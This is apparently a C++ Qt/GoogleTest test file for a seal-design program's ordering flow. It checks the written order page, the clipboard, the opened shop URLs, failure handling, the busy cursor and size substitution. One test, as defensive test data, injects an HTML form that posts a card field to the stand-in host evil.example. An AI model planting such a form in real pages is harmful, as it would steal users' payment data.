/*
 * Drives the order path from a program started on an autosaved design to the written page, the
 * clipboard and the opened address. Each test prepares the design and the shop's answers, starts
 * the program, runs a launcher or editor handler, then compares what the recorder collected. The
 * recorder and the test home outlive a single program start, so tests that run several cases or
 * count messages clear the old entries first. Expected pages are rebuilt with orderPage from the
 * same inputs, which checks what is passed to it rather than the page's layout.
 */
#include "windows/app_test_support.h"

#include "windows/fake_shop.h"
#include "shop/order_page.h"
#include "support/recording_platform.h"
#include "windows/launcher/seal_material_window.h"
#include "support/test_files.h"
#include "shop/url_coding.h"

#include <QDir>
#include <QFile>
#include <QMessageBox>
#include <QPushButton>

using namespace koruvan;
using namespace koruvan::testing;

TEST(Order, LauncherLeadsToTheOrderButtonAndTheButtonWritesAndOpensThePage)
{
    // Declared before the windows, so it is destroyed after them and can answer for as long as the
    // program lives.
    FakeShop shop;
    shop.fragment = utf8("<select name=\"sozai\"><option value=\"kuro\">黒水牛 4800円</option></select>");
    // Size index 2 is the 12 mm round seal: the shop is asked for "12" and the canvas is 280
    // pixels square.
    writeAutosaveDesign(2);
    auto windows = startProgram();
    TForm1 &editor = windows->editor();

    windows->launcher().Button7Click();
    EXPECT_TRUE(editor.isVisible());
    EXPECT_FALSE(windows->launcher().isVisible());
    EXPECT_TRUE(editor.view().PREVIEWMODE);
    EXPECT_EQ(recorder().messages.size(), 1);
    // The order button shows only in the preview that the launcher opened; ordering leaves the
    // preview and hides it again.
    ASSERT_TRUE(editor.Button15->isVisibleTo(&editor));

    click(editor, "Button15");
    EXPECT_FALSE(editor.Button15->isVisibleTo(&editor));
    EXPECT_FALSE(editor.view().PREVIEWMODE);
    EXPECT_EQ(shop.sizesAsked, QStringList{"12"});

    const QString path = testHome() + "koruvan.html";
    const QByteArray page = readAll(path);
    const SealCanvas &canvas = editor.canvas();
    // Compared byte for byte: the shop's fragment goes in unchanged, and the seal is the text of
    // the canvas planes at 280 by 280.
    EXPECT_EQ(page, orderPage(shopUrl("https", "/upload/strtoimg2.php"), shop.fragment.toUtf8(), 280, 280,
                              BMPTOSTR(canvas.planes, 280, 280)));
    EXPECT_EQ(QDir::currentPath() + "/", testHome());

    const QString address = "file:///" + QFileInfo(path).absoluteFilePath();
    EXPECT_EQ(recorder().clipboard, address);
    ASSERT_EQ(recorder().openedUrls.size(), 1);
    // The clipboard holds the plain file address, while the browser gets it escaped as the url
    // parameter. FullyEncoded keeps those escapes in the comparison.
    EXPECT_EQ(recorder().openedUrls[0].toString(QUrl::FullyEncoded),
              shopUrl("http", "/upload/localread.php?url=") + ENCODEURL(address));
}

TEST(Order, FailedFragmentFetchLeavesTheMaterialLineEmpty)
{
    // Port 1 on the loopback address is expected to have no listener, so the request fails at once
    // without a FakeShop.
    setShopHostOverride("127.0.0.1:1");
    writeAutosaveDesign(12); // 18 mm square
    auto windows = startProgram();
    windows->editor().Button35Click();
    windows->editor().Button15Click();
    // The override is not tied to this program start, so it is taken back before the test ends.
    setShopHostOverride(QString());
    const QByteArray page = readAll(testHome() + "koruvan.html");
    // The empty line between the form's opening tag and the machine field is where the fragment
    // would stand. A failed fetch still gives a page that can be ordered from.
    EXPECT_TRUE(page.contains("/upload/strtoimg2.php\">\n\n<input name=\"machine\""));
    EXPECT_TRUE(page.contains("name=\"width\" value=\"400\">"));
}

TEST(Order, PageThatCannotBeWrittenLeavesClipboardAndBrowserAlone)
{
    writeAutosaveDesign(2);
    auto windows = startProgram();
    // A folder in the page's place cannot be replaced by a file.
    ASSERT_TRUE(QDir(testHome()).mkdir("koruvan.html"));
    setShopHostOverride("127.0.0.1:1");
    windows->editor().Button35Click();
    // Drops whatever was said up to here, so the count below belongs to the order alone. The
    // refused fetch and the failed write together must give one message, not two.
    recorder().messages.clear();
    windows->editor().Button15Click();
    setShopHostOverride(QString());
    EXPECT_EQ(recorder().messages.size(), 1);
    EXPECT_TRUE(recorder().clipboard.isEmpty());
    EXPECT_TRUE(recorder().openedUrls.isEmpty());
}

TEST(Order, CartButtonOpensTheCart)
{
    auto windows = startProgram();
    windows->launcher().Button9Click();
    ASSERT_EQ(recorder().openedUrls.size(), 1);
    EXPECT_EQ(recorder().openedUrls[0].toString(), shopUrl("https", "/acart/setcook.cgi"));
}

// The windows block on two shop requests: the price list of the seal material window and the
// material choice of the order page. The busy pointer is up while each runs, answered or
// refused, and down again after it.
TEST(ShopRequest, BusyPointerIsUpOnlyWhileTheRequestRuns)
{
    const struct
    {
        // Lambdas without captures turn into plain function pointers; the windows come in as an
        // argument because each round starts its own program.
        const char *name;
        void (*run)(AppWindows &windows);
    } requests[] = {
        {"price list",
         [](AppWindows &windows) {
             // The material window has to be opened from the launcher before its button can ask
             // for the prices.
             windows.launcher().Button1Click();
             click(windows.sealMaterial(), "Button2");
         }},
        {"order page",
         [](AppWindows &windows) {
             windows.editor().Button35Click();
             windows.editor().Button15Click();
         }},
    };
    for (const auto &request : requests) {
        for (const bool answered : {true, false}) {
            writeAutosaveDesign(2);
            FakeShop shop;
            // One entry per request that reaches the shop, each a copy of the pointer changes up
            // to that moment. {{true}} therefore means one request, made with the pointer up and
            // not yet down.
            QList<QList<bool>> busyWhenAsked;
            shop.whenAsked = [&busyWhenAsked] { busyWhenAsked << recorder().busyChanges; };
            // Leads the request away from the FakeShop above, whose whenAsked then never runs; the
            // list stays empty in the refused rounds.
            if (!answered)
                setShopHostOverride("127.0.0.1:1");
            auto windows = startProgram();
            // Changes made during the start are dropped, so exactly one up and one down remain to
            // be seen.
            recorder().busyChanges.clear();
            request.run(*windows);
            EXPECT_EQ(busyWhenAsked, answered ? QList<QList<bool>>{{true}} : QList<QList<bool>>{})
                << request.name << " answered " << answered;
            EXPECT_EQ(recorder().busyChanges, (QList<bool>{true, false})) << request.name << " answered " << answered;
        }
    }
}

TEST(Order, AMaterialChoiceWithMoreThanHarmlessMarkupWritesNoPageAndSaysWhatWasFound)
{
    FakeShop shop;
    // The select alone would be accepted, as in the first test; the form after it makes the whole
    // fragment refused, not just that part cut out.
    shop.fragment = utf8("<select name=\"sozai\"><option value=\"kuro\">黒水牛</option></select>"
                         "<form action=\"http://evil.example/\" method=\"post\"><input name=\"card\"></form>");
    writeAutosaveDesign(2);
    auto windows = startProgram();
    windows->editor().Button35Click();
    recorder().messages.clear();
    windows->editor().Button15Click();
    ASSERT_EQ(recorder().messages.size(), 1);
    // The message names the tag that was found.
    EXPECT_TRUE(recorder().messages[0].contains("<form>")) << recorder().messages[0].toStdString();
    EXPECT_FALSE(QFile::exists(testHome() + "koruvan.html"));
    EXPECT_TRUE(recorder().clipboard.isEmpty());
    EXPECT_TRUE(recorder().openedUrls.isEmpty());
}

// The order names what will be made: a design of a size the shop sells no blank of is said
// before the page is written, and the nearest blank offered; yes lays the design out at that
// size (one Ctrl+Z takes it back) and orders it, no leaves everything as it was.
TEST(Order, ASizeTheShopDoesNotSellIsSaidAndTheNearestBlankOffered)
{
    const struct
    {
        int sizeIndex;
        // Entries add to the sizes sold rather than replace them: with only 角24 listed, 角10.5 is
        // still led to 角12. Without that entry 角24 goes down to 角21.
        const char *priceList; // the shop's
        bool yes;
        const char *question; // nullptr: sold, nothing asked
        // Side of the canvas in pixels after the order, which is also the width and height given
        // to the page.
        int orderedWidth;     // 0: nothing ordered
        // Round sizes are asked for by their number, square ones with "ka" before it. Left null
        // where nothing is ordered, as that row leaves the loop before reading it.
        const char *sizeAsked;
    } cases[] = {
        {0, "", true, "丸10mm の印材はありません。丸10.5mm で注文しますか？", 250, "10.5"},
        {0, "", false, "丸10mm の印材はありません。丸10.5mm で注文しますか？", 0, nullptr},
        {7, "", true, "角9mm の印材はありません。角12mm で注文しますか？", 280, "ka12"},
        {14, "", true, "角24mm の印材はありません。角21mm で注文しますか？", 460, "ka21"},
        {14, "黒水牛 角24mm 18000円:kuro:角24,", true, nullptr, 520, "ka24"},
        {8, "黒水牛 角24mm 18000円:kuro:角24,", true, "角10.5mm の印材はありません。角12mm で注文しますか？", 280,
         "ka12"},
    };
    for (const auto &c : cases) {
        const std::string name = std::to_string(c.sizeIndex) + (c.yes ? " yes" : " no");
        FakeShop shop;
        shop.priceList = utf8(c.priceList);
        writeAutosaveDesign(c.sizeIndex);
        // The cases share one test home; a page left by the case before would break the check that
        // "no" writes none.
        QFile::remove(testHome() + "koruvan.html");
        auto windows = startProgram();
        TForm1 &editor = windows->editor();
        const int before = editor.canvas().width();
        recorder().questions.clear();
        recorder().openedUrls.clear();
        // Assigned rather than appended, so an answer not used by a case without a question cannot
        // reach the next one.
        recorder().answers = {c.yes};
        windows->launcher().Button7Click();
        click(editor, "Button15");

        EXPECT_EQ(recorder().questions, c.question ? QStringList{utf8(c.question)} : QStringList{}) << name;
        if (c.orderedWidth == 0) {
            EXPECT_EQ(editor.canvas().width(), before) << name;
            EXPECT_FALSE(QFile::exists(testHome() + "koruvan.html")) << name;
            EXPECT_TRUE(recorder().openedUrls.isEmpty()) << name;
            // Declining stops before the shop is asked for materials, not merely before the page
            // is written.
            EXPECT_TRUE(shop.sizesAsked.isEmpty()) << name;
            continue;
        }
        const int w = c.orderedWidth;
        // Stops the test on a mismatch, because the planes are read below at this width.
        ASSERT_EQ(editor.canvas().width(), w) << name;
        EXPECT_EQ(shop.sizesAsked, QStringList{c.sizeAsked}) << name;
        EXPECT_EQ(readAll(testHome() + "koruvan.html"),
                  orderPage(shopUrl("https", "/upload/strtoimg2.php"), shop.fragment.toUtf8(), w, w,
                            BMPTOSTR(editor.canvas().planes, w, w)))
            << name;
        EXPECT_EQ(recorder().openedUrls.size(), 1) << name;
        // A sold size keeps its layout, as 角24 stays at 520, so there is no resize to undo.
        if (w != before) {
            editor.activateWindow();
            // The key press reaches the editor's shortcut only once its window is active.
            ASSERT_TRUE(QTest::qWaitForWindowActive(&editor));
            QTest::keyClick(&editor, Qt::Key_Z, Qt::ControlModifier);
            EXPECT_EQ(editor.canvas().width(), before) << name;
        }
    }
}
